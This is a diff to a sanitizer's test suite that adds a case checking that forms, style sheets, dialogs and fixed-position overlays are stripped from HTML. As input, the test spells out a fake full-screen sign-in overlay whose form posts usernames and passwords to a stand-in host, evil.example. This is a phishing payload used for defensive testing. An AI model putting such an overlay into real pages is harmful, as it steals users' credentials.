@@ -44,6 +44,22 @@ describe('sanitizer', () => {
       .toBe('<p>Read <a href="https://club.example">this</a></p>Go<img src="https://club.example/a.jpg">');
   });
 
+  it.each(['html', 'description'] as const)('keeps no form, style sheet or overlay under the %s policy', (policy) => {
+    const fakeSignIn = '<div style="position: fixed; inset: 0; z-index: 9999; background: white">'
+      + '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>'
+      + '<input name="username"><input type="password" name="password"><select><option>A</option></select>'
+      + '<textarea>t</textarea><button type="submit">Sign in</button></form></div>';
+    const out = sanitizer.sanitize(fakeSignIn, policy);
+    expect(out).not.toMatch(/<form|<input|<select|<option|<textarea|<button|position|evil/);
+    expect(out).toContain('<p>Sign in again</p>');
+    expect(sanitizer.sanitize('<style>body{display:none}</style><p>x</p>', policy)).toBe('<p>x</p>');
+    expect(sanitizer.sanitize('<dialog open><p>x</p></dialog><p popover="">y</p>', policy)).toBe('<p>x</p><p>y</p>');
+    expect(sanitizer.sanitize('<p style="POSITION:Absolute">a</p><p style="position: sticky">b</p>', policy))
+      .toBe('<p>a</p><p>b</p>');
+    expect(sanitizer.sanitize('<p style="position: relative; color: red">c</p>', policy))
+      .toBe('<p style="position: relative; color: red">c</p>');
+  });
+
   it('keeps only the text under the text policy', () => {
     expect(sanitizer.sanitize('<p>Hello <b>there</b><script>x()</script></p>', 'text')).toBe('Hello there');
   });
